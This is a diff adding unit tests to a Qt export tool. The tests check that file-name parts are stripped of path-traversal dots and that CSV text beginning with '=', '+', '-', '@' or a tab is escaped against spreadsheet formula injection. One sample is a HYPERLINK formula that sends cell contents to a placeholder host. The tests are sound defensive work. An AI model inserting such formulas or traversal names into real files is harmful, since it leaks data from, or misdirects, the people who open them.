@@ -60,7 +60,10 @@ TEST(StatementRun, PathPartsAndPlaceholders) {
     bool FileName;
     const char* Clean;
   } cases[] = {{"A/B: C", true, "A_B_ C"},    {"", false, ""},
-               {"<a>|\"b\"", false, "_a__'b'"}, {"x\\\\y", false, "x\\y"}, {"x\\y", true, "x_y"}};
+               {"<a>|\"b\"", false, "_a__'b'"}, {"x\\\\y", false, "x\\y"}, {"x\\y", true, "x_y"},
+               // A file name is plain: no "..", no leading dot; a folder path keeps its dots (checked later).
+               {"..Mia", true, "_.Mia"}, {".hidden", true, "_hidden"}, {"Mia...GmbH.", true, "Mia._.GmbH."},
+               {"..", true, "_."}, {"a\\..\\b", false, "a\\..\\b"}};
   for (const auto& c : cases)
     EXPECT_EQ(TNWMStatementRun::CleanPathPart(QString::fromUtf8(c.Text), c.FileName), QString::fromUtf8(c.Clean)) << c.Text;
   // An empty file name is named in the user's language: German unless English is chosen.
@@ -102,6 +105,15 @@ TEST(StatementRun, TheSummaryQuotesItsValuesAndMakesItsFolder) {
   EXPECT_EQ(summary.Lines(), (QStringList{"Datei;Partner;Partnernummer;Währung;Von;Bis;Saldo alt;Provisionen im Zeitraum;Rundungsdifferenz;"
                                           "Auszahlung;Saldo neu;Name;Ort",
                                           "\"a.pdf\";\"Say \"\"hi\"\"\"", "\"b.pdf\""}));
+  // A text that a spreadsheet would run as a formula gets a leading apostrophe; a figure stays a number.
+  const struct {
+    const char* Text;
+    const char* Quoted;
+  } texts[] = {{"=HYPERLINK(\"http://x\"&A1,\"Mia\")", "\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"Mia\"\")\""},
+               {"+1", "\"'+1\""}, {"-1", "\"'-1\""}, {"@A1", "\"'@A1\""}, {"\t=1", "\"'\t=1\""}, {"Mia", "\"Mia\""}, {"", "\"\""}};
+  for (const auto& c : texts)
+    EXPECT_EQ(TPersonSummaryList::QuotedText(QString::fromUtf8(c.Text)), QString::fromUtf8(c.Quoted)) << c.Text;
+  EXPECT_EQ(TPersonSummaryList::Quoted(QStringLiteral("-12.50")), QStringLiteral("\"-12.50\""));
   QTemporaryDir base;
   const QString file = base.path() + QStringLiteral("/Händler/2024_3.csv");
   summary.SaveToFile(file);
